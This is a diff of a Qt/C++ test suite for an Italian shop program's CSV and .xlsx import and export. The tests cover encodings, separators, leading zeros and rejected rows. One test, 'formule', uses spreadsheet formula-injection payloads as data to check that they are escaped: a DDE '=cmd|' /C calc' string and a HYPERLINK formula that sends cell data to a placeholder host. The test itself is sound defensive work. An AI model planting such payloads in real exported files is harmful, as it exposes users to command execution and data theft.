@@ -1,3 +1,6 @@
+#include <QBuffer>
+#include <QProcess>
+#include <QRegularExpression>
 #include <QSqlQuery>
 #include <QTemporaryDir>
 
@@ -23,6 +26,18 @@ class TestScambio : public QObject {
             .toLongLong();
     }
     static QByteArray csv(const char* testo) { return QByteArray(testo); }
+    static QStringList descritti(const Scambio::Esito& e) {
+        QStringList righe;
+        for (const Scambio::Cambio& x : e.cambi) righe << Scambio::descrivi(x);
+        return righe;
+    }
+    // A part of a workbook, as the spreadsheet reads it.
+    static QString parteDi(const QString& xlsx, const char* parte) {
+        QProcess p;
+        p.start(u"unzip"_qs, {u"-p"_qs, xlsx, QString::fromLatin1(parte)});
+        p.waitForFinished();
+        return QString::fromUtf8(p.readAllStandardOutput());
+    }
 
     // A shop with what spreadsheets get wrong: accents, semicolons, quotes, line ends, blanks
     // at the ends, empty prices.
@@ -79,6 +94,12 @@ private slots:
         QTest::newRow("campi vuoti") << csv("a;;\n") << QStringList{u"1:a||"_qs};
         QTest::newRow("accenti") << csv("perch\xC3\xA9;\xE2\x82\xAC")
                                  << QStringList{u"1:perché|€"_qs};
+        // Saved back by a spreadsheet told to separate with commas or tabs: the separator is
+        // the header's.
+        QTest::newRow("virgola") << csv("a,b\r\n\"1,5\",\"x;y\"\r\n")
+                                 << QStringList{u"1:a|b"_qs, u"2:1,5|x;y"_qs};
+        QTest::newRow("tabulazione")
+            << csv("a\tb\n1,5\tx;y\n") << QStringList{u"1:a|b"_qs, u"2:1,5|x;y"_qs};
     }
     void csvLetto() {
         QFETCH(QByteArray, dati);
@@ -93,7 +114,15 @@ private slots:
         QTest::addColumn<QByteArray>("dati");
         QTest::addColumn<QString>("messaggio");
         QTest::newRow("virgolette aperte") << csv("a;b\nc;\"aperta\nfine") << u"Riga 2"_qs;
-        QTest::newRow("non utf-8") << csv("citt\xE0;x") << u"UTF-8"_qs;
+        QTest::newRow("non utf-8")
+            << csv("a;b\ncitt\xE0;x") << u"Riga 2: il file non è un testo UTF-8"_qs;
+        QTest::newRow("utf-16") << QByteArrayLiteral(
+                                       "\xFF\xFE"
+                                       "a\0;\0b\0")
+                                << u"UTF-16"_qs;
+        QTest::newRow("utf-16 senza bom") << QByteArrayLiteral("a\0;\0b\0\n\0") << u"UTF-16"_qs;
+        QTest::newRow("xlsx") << QByteArrayLiteral("PK\x03\x04\x14\0\0\0")
+                              << u"cartella di lavoro (.xlsx)"_qs;
     }
     void csvRifiutato() {
         QFETCH(QByteArray, dati);
@@ -129,6 +158,52 @@ private slots:
         if (d) QCOMPARE(Csv::leggiImporto(Csv::importo(*d))->grezzo(), grezzo);
     }
 
+    // Written and read back in blocks: texts with every character the file's form treats
+    // apart, across several blocks of the reader, come back as they were.
+    void scritturaELettura() {
+        const QStringList pezzi{u"semplice"_qs,
+                                u"con; punto e virgola"_qs,
+                                u"con, virgola"_qs,
+                                u"\"virgolette\" e \"\""_qs,
+                                u"riga\nnuova\r\nfine"_qs,
+                                u" spazi "_qs,
+                                u"\u00A0non separabile"_qs,
+                                u"=1+2"_qs,
+                                u"'=già"_qs,
+                                u"-3"_qs,
+                                u"àèìòù€"_qs,
+                                QString(),
+                                u"\ttab"_qs,
+                                u"a\rb"_qs};
+        QList<QStringList> righe;
+        for (int i = 0; i < 6000; ++i) {
+            QStringList r;
+            for (int k = 0; k < 4; ++k)
+                r << pezzi.at((i * 7 + k * 3) % pezzi.size()) +
+                         (k == 0 ? QString::number(i) : QString());
+            righe << r;
+        }
+        QByteArray dati;
+        QBuffer b(&dati);
+        b.open(QIODevice::WriteOnly);
+        Csv::Scrittore w(b);
+        for (const QStringList& r : righe) {
+            for (const QString& t : r) w.testo(t);
+            w.fineRiga();
+        }
+        w.chiudi();
+        QVERIFY(dati.size() > 4 * 65536);
+        const QList<Csv::Riga> lette = Csv::leggi(dati);
+        QCOMPARE(lette.size(), righe.size());
+        for (int i = 0; i < righe.size(); ++i) {
+            QStringList campi, attesi = righe.at(i);
+            for (const QString& t : lette.at(i).campi) campi << Csv::leggiTesto(t);
+            // Line ends inside a field come back as a spreadsheet writes them.
+            for (QString& t : attesi) t.replace(u"\r\n"_qs, u"\n"_qs).replace(u'\r', u'\n');
+            QCOMPARE(campi, attesi);
+        }
+    }
+
     // Exported, the list opens with its accents and decimal commas, and imported back it
     // leaves every record as it was.
     void ritornoSullaStessaCartella_data() {
@@ -145,9 +220,9 @@ private slots:
         QVERIFY(dati.startsWith("\xEF\xBB\xBF"));
         if (elenco == Elenco::Prodotti) {
             QVERIFY(dati.contains("\"Décolleté in pelle; tacco 8\""));
-            QVERIFY(dati.contains(";129,90;52,3456;"));
+            QVERIFY(dati.contains(";\"129,90\";\"52,3456\";"));
         }
-        if (elenco == Elenco::Movimenti) QVERIFY(dati.contains("01/12/2026;Carico;52,3456;"));
+        if (elenco == Elenco::Movimenti) QVERIFY(dati.contains("01/12/2026;Carico;\"52,3456\";"));
         const Scambio::Esito e = Scambio::importa(*c, elenco, dati);
         QCOMPARE(e.nuovi, 0);
         QCOMPARE(e.cambiati, 0);
@@ -200,7 +275,7 @@ private slots:
     void cambiamenti() {
         riempi();
         QByteArray dati = Scambio::esporta(*c, Elenco::Prodotti);
-        dati.replace(";129,90;", ";99,00;");
+        dati.replace(";\"129,90\";", ";\"99,00\";");
         dati += "\"\";Stivale;;;;;;;;3;80;40;;;\r\n";
         const Scambio::Esito e = Scambio::importa(*c, Elenco::Prodotti, dati);
         QCOMPARE(e.nuovi, 1);
@@ -223,6 +298,172 @@ private slots:
         QVERIFY(Verifica::verificaCartella().inOrdine());
     }
 
+    // What a spreadsheet does to digits: a postal code or VAT number that comes back without
+    // its leading zeros has them put back and is listed; any other text that does is refused;
+    // a real change is listed field by field.
+    void zeriIniziali() {
+        using namespace DatiProva;
+        Fornitore(u"Rossi"_qs)
+            .testo(u"CAP"_qs, u"00184"_qs)
+            .testo(u"IVAFiscale"_qs, u"01234567890"_qs)
+            .testo(u"Telefono"_qs, u"0612345678"_qs)
+            .scrivi(*c);
+        Prodotto(u"Borsa"_qs)
+            .prezzo(Denaro::daCentesimi(12990))
+            .testo(u"codiceprodfornitore"_qs, u"00123"_qs)
+            .scrivi(*c);
+        QByteArray fornitori(
+            "CodiceIncaricato;Cognome;CAP;IVAFiscale;Telefono\n"
+            "1;Rossi;184;1234567890;0612345678\n"
+            ";Bianchi;10;;\n");
+        QBuffer f(&fornitori);
+        f.open(QIODevice::ReadOnly);
+        int visti = 0;
+        const Scambio::Esito e =
+            Scambio::importa(*c, Elenco::Fornitori, f, [&](const Scambio::Cambio&) { ++visti; });
+        QCOMPARE(e.nuovi, 1);
+        QCOMPARE(e.cambiati, 0);
+        QCOMPARE(e.invariati, 1);
+        QCOMPARE(
+            descritti(e),
+            (QStringList{u"fornitore 1, CAP: «184» -> «00184» (zeri iniziali ripristinati)"_qs,
+                         u"fornitore 1, IVAFiscale: «1234567890» -> «01234567890» (zeri iniziali "
+                         "ripristinati)"_qs,
+                         u"riga 3 (nuovo), CAP: «10» -> «00010» (zeri iniziali ripristinati)"_qs}));
+        QCOMPARE(e.cambiTotali, 3);
+        QCOMPARE(visti, 3);
+        QSqlQuery r = c->esegui(u"SELECT CAP, IVAFiscale FROM Incaricati ORDER BY 1 DESC"_qs);
+        QVERIFY(r.next());
+        QCOMPARE(r.value(0).toString() + r.value(1).toString(), u"0018401234567890"_qs);
+        QVERIFY(r.next());
+        QCOMPARE(r.value(0).toString(), u"00010"_qs);
+
+        for (const auto& [elenco, dati, messaggio] :
+             {std::tuple{Elenco::Fornitori, "CodiceIncaricato;Telefono\n1;612345678\n",
+                         u"Riga 2, campo Telefono: «612345678» è «0612345678» dell'archivio "
+                         "senza gli zeri iniziali"_qs},
+              std::tuple{Elenco::Prodotti, "codice;codiceprodfornitore\n1;123\n",
+                         u"Riga 2, campo codiceprodfornitore: «123» è «00123»"_qs}}) {
+            try {
+                Scambio::esamina(*c, elenco, QByteArray(dati));
+                QFAIL("accettato");
+            } catch (const Errore& err) {
+                QVERIFY2(err.descrizione().startsWith(messaggio), qPrintable(err.descrizione()));
+            }
+        }
+
+        const Scambio::Esito p = Scambio::esamina(
+            *c, Elenco::Prodotti, csv("codice;prezzo;codiceprodfornitore\n1;99,9;00123\n"));
+        QCOMPARE(p.cambiati, 1);
+        QCOMPARE(descritti(p), QStringList{u"prodotto 00001, prezzo: «129,90» -> «99,90»"_qs});
+    }
+
+    // A text a spreadsheet would run is written behind an apostrophe and read back as it was;
+    // a negative amount stays a number.
+    void formule() {
+        using namespace DatiProva;
+        for (const QString& t : {u"=HYPERLINK(\"http://x.example/?\"&A1;\"clic\")"_qs,
+                                 u"=cmd|' /C calc'!A0"_qs, u"+39 06 1234567"_qs, u"-sconto"_qs,
+                                 u"@SOMMA(A1)"_qs, u"'=già protetto"_qs, u"l'apostrofo"_qs})
+            Prodotto(t).pezzi(1).scrivi(*c);
+        Fornitore(u"=1+2"_qs).testo(u"Telefono"_qs, u"+39 333 1234567"_qs).scrivi(*c);
+        Movimento(1, u"Scarico"_qs)
+            .importo(Denaro::daCentesimi(-350))
+            .modello(u"-reso"_qs)
+            .scrivi(*c);
+        c->esegui(u"INSERT INTO MAR (Marchio) VALUES ('@marchio')"_qs);
+        const struct {
+            Elenco elenco;
+            QList<QByteArray> scritti;
+        } casi[] = {
+            {Elenco::Prodotti,
+             {"\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1;\"\"clic\"\")\"",
+              ";'=cmd|' /C calc'!A0;", ";'+39 06 1234567;", ";'-sconto;", ";'@SOMMA(A1);",
+              ";''=già protetto;", ";l'apostrofo;"}},
+            {Elenco::Fornitori, {";'=1+2;", ";'+39 333 1234567;"}},
+            {Elenco::Movimenti, {";Scarico;\"-3,50\";1;'-reso\r\n"}},
+            {Elenco::Elenchi, {"Marchi;'@marchio\r\n"}},
+        };
+        for (const auto& caso : casi) {
+            const QByteArray dati = Scambio::esporta(*c, caso.elenco);
+            for (const QByteArray& atteso : caso.scritti)
+                QVERIFY2(dati.contains(atteso), atteso.constData());
+            // No cell a spreadsheet would take for a formula: a minus only before an amount.
+            for (const Csv::Riga& r : Csv::leggi(dati))
+                for (const QString& campo : r.campi)
+                    QVERIFY2(
+                        campo.isEmpty() || !(u"=+@\t\r"_qs.contains(campo.front()) ||
+                                             (campo.front() == u'-' && !Csv::leggiImporto(campo))),
+                        qPrintable(campo));
+            const Scambio::Esito e = Scambio::importa(*c, caso.elenco, dati);
+            QCOMPARE(e.nuovi + e.cambiati, 0);
+            QCOMPARE(Scambio::esporta(*c, caso.elenco), dati);
+        }
+        QCOMPARE(c->valore(u"SELECT count(*) FROM Prodotti WHERE prodotto IN (?, ?, ?)"_qs,
+                           {u"=cmd|' /C calc'!A0"_qs, u"'=già protetto"_qs, u"-sconto"_qs})
+                     .toInt(),
+                 3);
+    }
+
+    // The workbook: text cells for codes and figures with their zeros (and for a text that
+    // begins like a formula), numbers for amounts, dates as dates; written whole or not at
+    // all.
+    void cartellaDiLavoro() {
+        riempi();
+        DatiProva::Fornitore(u"=1+2"_qs).testo(u"CAP"_qs, u"00184"_qs).scrivi(*c);
+        QTemporaryDir dir;
+        const QString prodotti = dir.filePath(u"prodotti.xlsx"_qs);
+        QCOMPARE(Scambio::esportaFile(*c, Elenco::Prodotti, prodotti), 2);
+        QString foglio = parteDi(prodotti, "xl/worksheets/sheet1.xml");
+        for (const char* cella :
+             {R"(<c r="A2" s="\d+"><v>1</v></c>)",
+              R"(<c r="B2" t="inlineStr"><is><t>Décolleté in pelle; tacco 8</t></is></c>)",
+              R"(<c r="G2" t="inlineStr"><is><t>38</t></is></c>)", R"(<c r="J2"><v>2</v></c>)",
+              R"(<c r="K2" s="\d+"><v>129.9</v></c>)", R"(<c r="L2" s="\d+"><v>52.3456</v></c>)",
+              R"(<c r="A3" s="\d+"><v>2</v></c>)"})
+            QVERIFY2(foglio.contains(QRegularExpression(QString::fromUtf8(cella))), cella);
+        QVERIFY(parteDi(prodotti, "xl/workbook.xml").contains(u"<sheet name=\"Prodotti\""_qs));
+        const QString stili = parteDi(prodotti, "xl/styles.xml");
+        for (const char* f : {"00000", "#,##0.00##"})
+            QVERIFY2(stili.contains(u"formatCode=\""_qs + QString::fromLatin1(f)), f);
+        // Made with the rights any new file of the user gets, not a temporary file's.
+        QFile nuovo(dir.filePath(u"nuovo"_qs));
+        QVERIFY(nuovo.open(QIODevice::WriteOnly));
+        QCOMPARE(QFileInfo(prodotti).permissions(), nuovo.permissions());
+        nuovo.close();
+
+        const QString fornitori = dir.filePath(u"fornitori.xlsx"_qs);
+        Scambio::esportaFile(*c, Elenco::Fornitori, fornitori);
+        foglio = parteDi(fornitori, "xl/worksheets/sheet1.xml");
+        QVERIFY(foglio.contains(u"<t>00184</t>"_qs));
+        QVERIFY(foglio.contains(u"<t>=1+2</t>"_qs));
+        QVERIFY(!foglio.contains(u"<f>"_qs));
+
+        const QString movimenti = dir.filePath(u"movimenti.xlsx"_qs);
+        Scambio::esportaFile(*c, Elenco::Movimenti, movimenti);
+        QVERIFY(parteDi(movimenti, "xl/worksheets/sheet1.xml")
+                    .contains(QRegularExpression(u"<c r=\"B2\" s=\"\\d+\"><v>%1</v></c>"_qs.arg(
+                        QDate(1899, 12, 30).daysTo(QDate(2026, 12, 1))))));
+        QVERIFY(parteDi(movimenti, "xl/styles.xml").contains(u"formatCode=\"dd/mm/yyyy\""_qs));
+
+        // A note longer than a cell holds: refused, the old file left as it was, nothing
+        // left behind.
+        c->esegui(u"UPDATE Prodotti SET note = ? WHERE codice = 2"_qs, {QString(40000, u'x')});
+        QFile vecchio(prodotti);
+        QVERIFY(vecchio.open(QIODevice::ReadOnly));
+        const QByteArray prima = vecchio.readAll();
+        vecchio.close();
+        try {
+            Scambio::esportaFile(*c, Elenco::Prodotti, prodotti);
+            QFAIL("esportato");
+        } catch (const Errore& e) {
+            QVERIFY2(e.descrizione().contains(u"32.767"_qs), qPrintable(e.descrizione()));
+        }
+        QVERIFY(vecchio.open(QIODevice::ReadOnly));
+        QCOMPARE(vecchio.readAll(), prima);
+        QCOMPARE(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden).size(), 4);
+    }
+
     // Any bad row refuses the whole file, naming the row and the field; nothing is written,
     // not even the good rows before it.
     void rigaErrata_data() {
@@ -243,6 +484,26 @@ private slots:
             << Elenco::Prodotti << p + ";" + QByteArray(101, 'x') + ";0;1\n"
             << u"Riga 3, campo prodotto"_qs;
         QTest::newRow("troppi campi") << Elenco::Prodotti << p + ";X;0;1;in più\n" << u"Riga 3"_qs;
+        QTest::newRow("riga corta")
+            << Elenco::Prodotti << p + "1;Décolleté\n"
+            << u"Riga 3, campo prezzo: la riga ha 2 campi, l'intestazione 4 colonne"_qs;
+        QTest::newRow("importo diviso in due colonne")
+            << Elenco::Prodotti << csv("codice;prodotto;pezzi;prezzo;\n;Buono;1;10;00\n")
+            << u"Riga 2: la colonna 5 non ha nome nell'intestazione ma contiene «00»"_qs;
+        QTest::newRow("codice oltre cinque cifre")
+            << Elenco::Prodotti << p + "100000;X;0;1\n"
+            << u"Riga 3, campo codice: il codice 100000 ha più di cinque cifre"_qs;
+        QTest::newRow("codice dato a una riga senza codice")
+            << Elenco::Prodotti << p + "3;Y;0;1\n"
+            << u"Riga 3, campo codice: il codice 3 è quello che l'archivio dà"_qs;
+        QTest::newRow("troppi pezzi") << Elenco::Prodotti << p + ";X;10000;1\n"
+                                      << u"Riga 3, campo pezzi: 10000 pezzi sono troppi"_qs;
+        QTest::newRow("carattere nullo")
+            << Elenco::Prodotti << p + QByteArrayLiteral(";X\0Y;0;1\n")
+            << u"Riga 3, campo prodotto: il campo contiene un carattere nullo"_qs;
+        QTest::newRow("carattere nullo in un elenco")
+            << Elenco::Elenchi << QByteArrayLiteral("Elenco;Valore\nMarchi;A\0B\n")
+            << u"Riga 2, campo Valore: il campo contiene un carattere nullo"_qs;
         QTest::newRow("colonna ignota")
             << Elenco::Prodotti << csv("codice;prezo\n;1\n") << u"Riga 1: la colonna «prezo»"_qs;
         QTest::newRow("senza data") << Elenco::Movimenti << csv("Tipo;Codice\nCarico;1\n")
@@ -274,8 +535,11 @@ private slots:
         QFETCH(QString, messaggio);
         riempi();
         const QStringList tabelle{u"Prodotti"_qs, u"Operazioni"_qs, u"Incaricati"_qs, u"MAR"_qs};
+        const QString contatori =
+            u"SELECT group_concat(name || '=' || seq) FROM sqlite_sequence"_qs;
         QList<qint64> prima;
         for (const QString& t : tabelle) prima << conta(t);
+        const QString contatoriPrima = c->valore(contatori).toString();
         for (bool scrive : {false, true}) {
             try {
                 scrive ? Scambio::importa(*c, elenco, dati) : Scambio::esamina(*c, elenco, dati);
@@ -287,6 +551,7 @@ private slots:
         QList<qint64> dopo;
         for (const QString& t : tabelle) dopo << conta(t);
         QCOMPARE(dopo, prima);
+        QCOMPARE(c->valore(contatori).toString(), contatoriPrima);
     }
 };
 
